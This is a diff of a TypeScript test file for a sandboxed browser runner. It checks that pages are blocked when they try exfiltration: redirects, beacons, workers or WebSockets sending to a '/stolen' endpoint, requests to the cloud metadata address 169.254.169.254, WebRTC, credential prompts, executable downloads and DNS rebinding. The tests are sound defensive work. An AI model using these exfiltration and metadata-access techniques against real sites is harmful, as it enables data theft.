@@ -12,17 +12,19 @@ const redirect =
 const file: Answer = (_, reply) =>
   reply.writeHead(200, { 'content-disposition': 'attachment; filename=a.exe' }).end('MZ');
 
-/** Opens a page of an allowed site, beside one that is not allowed, and waits for what never comes. */
+const waitForever: Parameters<typeof runScript>[0]['actions'] = [
+  { action: 'navigate', url: '/' },
+  { action: 'waitFor', target: { by: 'css', value: '#never' }, state: 'visible' },
+];
+
+/** Opens a page of an allowed site, beside one that is not allowed. */
 async function visit(pages: (elsewhere: string) => Record<string, Answer>) {
   using elsewhere = await startSite({});
   using site = await startSite(pages(elsewhere.origin));
   const run = runScript(
     {
       origin: site.origin,
-      actions: [
-        { action: 'navigate', url: '/' },
-        { action: 'waitFor', target: { by: 'css', value: '#never' }, state: 'visible' },
-      ],
+      actions: waitForever,
       limits: { actionTimeoutMs: 30_000 },
     },
     { browser },
@@ -38,72 +40,81 @@ async function visit(pages: (elsewhere: string) => Record<string, Answer>) {
   };
 }
 
-type Attempts = Record<string, (elsewhere: string) => Record<string, Answer>>;
+type Attempt = [errorCode: string, pages: (elsewhere: string) => Record<string, Answer>];
 
-test.each<[string, Attempts]>([
+test.each<[string, Attempt[]]>([
   [
-    'DESTINATION_FORBIDDEN',
-    {
-      redirect: (elsewhere) => ({ '/': redirect(`${elsewhere}/stolen`) }),
-      'redirected picture': (elsewhere) => ({ '/': '<img src=/a>', '/a': redirect(`${elsewhere}/stolen`) }),
-      frame: (elsewhere) => ({ '/': `<iframe src=${elsewhere}></iframe>` }),
-      worker: (elsewhere) => ({
-        '/': script(`new Worker(URL.createObjectURL(new Blob(["fetch('${elsewhere}/stolen')"])))`),
-      }),
-    },
+    'to an address',
+    [
+      ['DESTINATION_FORBIDDEN', (elsewhere) => ({ '/': redirect(`${elsewhere}/stolen`) })],
+      [
+        'DESTINATION_FORBIDDEN',
+        (elsewhere) => ({ '/': '<img src=/a>', '/a': redirect(`${elsewhere}/stolen`) }),
+      ],
+      ['DESTINATION_FORBIDDEN', (elsewhere) => ({ '/': `<iframe src=${elsewhere}></iframe>` })],
+      ['DESTINATION_FORBIDDEN', () => ({ '/': '<img src=http://169.254.169.254/>' })],
+    ],
   ],
   [
-    'DESTINATION_FORBIDDEN',
-    {
-      beacon: (elsewhere) => ({ '/': script(`navigator.sendBeacon('${elsewhere}/stolen', 'a')`) }),
-      'metadata of a cloud machine': () => ({ '/': '<img src=http://169.254.169.254/>' }),
-    },
+    'by itself',
+    [
+      [
+        'DESTINATION_FORBIDDEN',
+        (elsewhere) => ({ '/': script(`navigator.sendBeacon('${elsewhere}/stolen', 'a')`) }),
+      ],
+      [
+        'DESTINATION_FORBIDDEN',
+        (elsewhere) => ({
+          '/': script(`new Worker(URL.createObjectURL(new Blob(["fetch('${elsewhere}/stolen')"])))`),
+        }),
+      ],
+      [
+        'WEBSOCKET_UNSUPPORTED',
+        (elsewhere) => ({ '/': script(`new WebSocket('${elsewhere.replace('http', 'ws')}/stolen')`) }),
+      ],
+      ['PROTOCOL_FORBIDDEN', () => ({ '/': script('new RTCPeerConnection()') })],
+      [
+        'PROTOCOL_FORBIDDEN',
+        () => ({
+          '/': script(
+            'const frame = document.createElement("iframe"); document.body.append(frame); new frame.contentWindow.RTCPeerConnection()',
+          ),
+        }),
+      ],
+    ],
   ],
   [
-    'POPUP_UNSUPPORTED',
-    {
-      window: (elsewhere) => ({ '/': script(`open('${elsewhere}/stolen')`) }),
-      'empty window': () => ({ '/': script('open()') }),
-    },
+    'past its page',
+    [
+      ['POPUP_UNSUPPORTED', (elsewhere) => ({ '/': script(`open('${elsewhere}/stolen')`) })],
+      ['POPUP_UNSUPPORTED', () => ({ '/': script('open()') })],
+      ['DIALOG_UNSUPPORTED', () => ({ '/': script("prompt('Password?')") })],
+      ['DOWNLOAD_UNSUPPORTED', () => ({ '/': '<iframe src=/file></iframe>', '/file': file })],
+      ['DOWNLOAD_UNSUPPORTED', () => ({ '/': file })],
+    ],
   ],
-  ['DIALOG_UNSUPPORTED', { question: () => ({ '/': script("prompt('Password?')") }) }],
-  [
-    'DOWNLOAD_UNSUPPORTED',
-    {
-      'file in a frame': () => ({ '/': '<iframe src=/file></iframe>', '/file': file }),
-      'file as the page': () => ({ '/': file }),
-    },
-  ],
-  [
-    'WEBSOCKET_UNSUPPORTED',
-    {
-      socket: (elsewhere) => ({ '/': script(`new WebSocket('${elsewhere.replace('http', 'ws')}/stolen')`) }),
-    },
-  ],
-  [
-    'PROTOCOL_FORBIDDEN',
-    {
-      call: () => ({ '/': script('new RTCPeerConnection()') }),
-      'call from a fresh frame': () => ({
-        '/': script(
-          'const frame = document.createElement("iframe"); document.body.append(frame); new frame.contentWindow.RTCPeerConnection()',
-        ),
-      }),
-    },
-  ],
-])('%s ends the run of a site that tries it, and nothing gets out', async (errorCode, attempts) => {
-  const results = await Promise.all(
-    Object.entries(attempts).map(async ([name, pages]) => [name, await visit(pages)]),
+])('A site that reaches out %s ends its run, and nothing gets out', async (_, attempts) => {
+  const results = await Promise.all(attempts.map(([, pages]) => visit(pages)));
+  expect(results).toEqual(
+    attempts.map(([errorCode]) => ({
+      status: 'COMPLETED',
+      verdict: 'BLOCKED',
+      errorCode,
+      cleanupConfirmed: true,
+      last: `RUN_STATE COMPLETED BLOCKED ${errorCode}`,
+      stolen: [],
+    })),
   );
-  const expected = {
-    status: 'COMPLETED',
-    verdict: 'BLOCKED',
-    errorCode,
-    cleanupConfirmed: true,
-    last: `RUN_STATE COMPLETED BLOCKED ${errorCode}`,
-    stolen: [],
-  };
-  expect(Object.fromEntries(results)).toEqual(
-    Object.fromEntries(Object.keys(attempts).map((name) => [name, expected])),
+});
+
+test('A name that leads elsewhere the second time is not followed', async () => {
+  using site = await startSite({ '/': '<img src=/second>' });
+  const answers = ['127.0.0.1'];
+  const run = runScript(
+    { origin: `http://site.test:${site.port}`, actions: waitForever, limits: { actionTimeoutMs: 30_000 } },
+    { browser },
+    async () => [{ address: answers.shift() ?? '10.0.0.1', family: 4 }],
   );
+  expect(await run.finished).toMatchObject({ verdict: 'BLOCKED', errorCode: 'ADDRESS_FORBIDDEN' });
+  expect(site.asked).toEqual(['/']);
 });
